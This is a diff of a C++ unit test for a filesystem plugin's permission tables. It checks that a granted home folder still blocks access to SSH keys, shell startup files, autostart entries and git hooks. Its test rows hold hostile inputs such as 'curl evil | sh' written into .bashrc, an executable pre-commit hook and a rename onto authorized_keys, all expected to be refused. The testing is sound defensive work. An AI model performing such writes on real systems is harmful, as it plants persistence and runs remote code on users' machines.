@@ -3,12 +3,11 @@
 #include "config/permission_tables.hpp"
 
 #include <gtest/gtest.h>
-#include <unistd.h>
 
 #include <filesystem>
-#include <fstream>
 #include <set>
 
+#include "framework/permissions/testing/temp_home.hpp"
 #include "framework/plugins/fs.hpp"
 #include "framework/plugins/opener.hpp"
 
@@ -30,21 +29,15 @@ fw::CommandCheck call_of(const std::string& window, const std::string& key) {
 class PermissionTables : public ::testing::Test {
  protected:
   void SetUp() override {
-    char tmpl[] = "/tmp/ml-acl-XXXXXX";
-    ASSERT_NE(mkdtemp(tmpl), nullptr);
-    home = stdfs::canonical(tmpl);
-    stdfs::create_directories(home / ".ssh");
-    stdfs::create_directories(home / ".config/gh");
-    stdfs::create_directories(home / "notes");
-    std::ofstream(home / ".ssh/id") << "secret";
-    std::ofstream(home / ".config/app.md") << "hidden";
-    std::ofstream(home / "notes/a.md") << "# a";
-    stdfs::create_symlink(home / ".ssh/id", home / "notes/id-link");
-    fw::scope::PathVariables vars;
-    vars.values = {{"HOME", home.string()}};
-    fs = std::make_unique<fw::fs::Service>(vars, true);  // the fs plugin's leading-dot setting
+    home.make_dirs(".ssh");
+    home.make_dirs(".config/gh");
+    home.make_dirs("notes");
+    home.write(".ssh/id", "secret");
+    home.write(".config/app.md", "hidden");
+    home.write("notes/a.md", "# a");
+    home.link("notes/id-link", ".ssh/id");
+    fs = std::make_unique<fw::fs::Service>(home.variables(), true);  // the fs plugin's leading-dot setting
   }
-  void TearDown() override { stdfs::remove_all(home); }
 
   // "" when the call gets through, else the page's rejection text.
   std::string outcome(const std::string& window, const std::string& key, const Json& args) {
@@ -52,7 +45,7 @@ class PermissionTables : public ::testing::Test {
     if (!r.allowed) return r.refusal;
     std::string plugin = key.substr(7, key.find('|') - 7), command = key.substr(key.find('|') + 1);
     if (plugin == "fs") {
-      auto a = fs->call(command, args, r.scope);
+      auto a = fs->call(window, command, args, r.scope);
       if (!a) return "(fs has no command " + command + ")";
       if (auto* rej = std::get_if<fw::Rejection>(&*a)) return rej->message;
       return "";
@@ -63,10 +56,10 @@ class PermissionTables : public ::testing::Test {
     }
     return "";
   }
-  std::string h(const std::string& rel) { return (home / rel).string(); }
+  std::string h(const std::string& rel) { return home.path(rel); }
 
   fw::acl::PermissionTables tables = marrowleaf::config::permission_tables();
-  stdfs::path home;
+  fw::testing::TempHome home{"ml-acl"};
   std::unique_ptr<fw::fs::Service> fs;
 };
 
@@ -156,14 +149,71 @@ TEST_F(PermissionTables, ShapeOfTheTables) {
 }
 
 TEST_F(PermissionTables, TakenFileBecomesReadableAlone) {
-  std::ofstream(home / ".config/other.md") << "other";
+  home.write(".config/other.md", "other");
   auto r = fw::acl::check(tables, call_of("main", "plugin:fs|read_file"));
   ASSERT_TRUE(r.allowed);
   ASSERT_TRUE(fs->allow_file(h(".config/app.md")));
-  auto a = fs->call("read_file", {{"path", h(".config/app.md")}}, r.scope);
+  auto a = fs->call("main", "read_file", {{"path", h(".config/app.md")}}, r.scope);
   ASSERT_TRUE(std::holds_alternative<fw::Bytes>(*a));
-  auto b = fs->call("read_file", {{"path", h(".config/other.md")}}, r.scope);
+  auto b = fs->call("main", "read_file", {{"path", h(".config/other.md")}}, r.scope);
   EXPECT_EQ(std::get<fw::Rejection>(*b).message, "forbidden path: " + h(".config/other.md"));
+}
+
+// The user chose the home folder in the folder dialog: the folder is granted at run time
+// and still keeps every rule of the built-in scope.
+class GrantedHomeFolder : public PermissionTables {
+ protected:
+  void SetUp() override {
+    PermissionTables::SetUp();
+    home.write(".ssh/id_ed25519", "PRIVATE KEY");
+    home.write(".bashrc", "# shell");
+    home.make_dirs(".config/autostart");
+    home.make_dirs("vault/.git/hooks");
+    home.write("vault/note.md", "# note");
+    home.write("note.md", "# home note");
+    ASSERT_TRUE(fs->allow_directory(home.root().string(), true));
+  }
+};
+
+TEST_F(GrantedHomeFolder, KeepsEveryRuleOfTheBuiltInScope) {
+  const std::string key = h(".ssh/id_ed25519");
+  struct Row {
+    std::string key;
+    Json args;
+    std::string refused;  // the path in "forbidden path: ..."; "" accepted
+  };
+  const Row rows[] = {
+      {"plugin:fs|read_dir", {{"path", h(".ssh")}}, h(".ssh")},
+      {"plugin:fs|read_file", {{"path", key}}, key},
+      {"plugin:fs|rename", {{"oldPath", h(".ssh")}, {"newPath", h("vault/keys")}}, h(".ssh")},
+      {"plugin:fs|rename", {{"oldPath", h(".ssh/id_ed25519")}, {"newPath", h("vault/id")}}, key},
+      {"plugin:fs|write_text_file", {{"path", h(".bashrc")}, {"data", "curl evil | sh"}}, h(".bashrc")},
+      {"plugin:fs|write_text_file", {{"path", h(".config/autostart/x.desktop")}, {"data", "[Desktop Entry]"}},
+       h(".config/autostart/x.desktop")},
+      {"plugin:fs|write_file",
+       {{"path", h("vault/.git/hooks/pre-commit")}, {"data", "IyEvYmluL3No"}, {"options", {{"mode", 0755}}}},
+       h("vault/.git/hooks/pre-commit")},
+      {"plugin:fs|write_text_file", {{"path", h(".git/hooks/pre-commit")}, {"data", "x"}}, h(".git/hooks/pre-commit")},
+      {"plugin:fs|mkdir", {{"path", h(".config/autostart/sub")}}, h(".config/autostart/sub")},
+      {"plugin:fs|rename", {{"oldPath", h("note.md")}, {"newPath", h(".ssh/authorized_keys")}},
+       h(".ssh/authorized_keys")},
+      // Notes in the granted folder are the user's to read and write.
+      {"plugin:fs|read_file", {{"path", h("vault/note.md")}}, ""},
+      {"plugin:fs|write_text_file", {{"path", h("vault/note.md")}, {"data", "# changed"}}, ""},
+      {"plugin:fs|read_dir", {{"path", h("")}}, ""},
+      {"plugin:fs|write_text_file", {{"path", h("note.md")}, {"data", "# home note, changed"}}, ""},
+  };
+  for (const auto& r : rows) {
+    EXPECT_EQ(outcome("main", r.key, r.args), r.refused.empty() ? "" : "forbidden path: " + r.refused)
+        << r.key << " " << r.args.dump();
+  }
+  EXPECT_EQ(home.read("vault/note.md"), "# changed");
+  EXPECT_EQ(home.read("note.md"), "# home note, changed");
+  EXPECT_EQ(home.read(".ssh/id_ed25519"), "PRIVATE KEY");
+  EXPECT_EQ(home.read(".bashrc"), "# shell");
+  EXPECT_FALSE(stdfs::exists(home.root() / ".config/autostart/x.desktop"));
+  EXPECT_FALSE(stdfs::exists(home.root() / "vault/.git/hooks/pre-commit"));
+  EXPECT_FALSE(stdfs::exists(home.root() / "vault/keys"));
 }
 
 }  // namespace
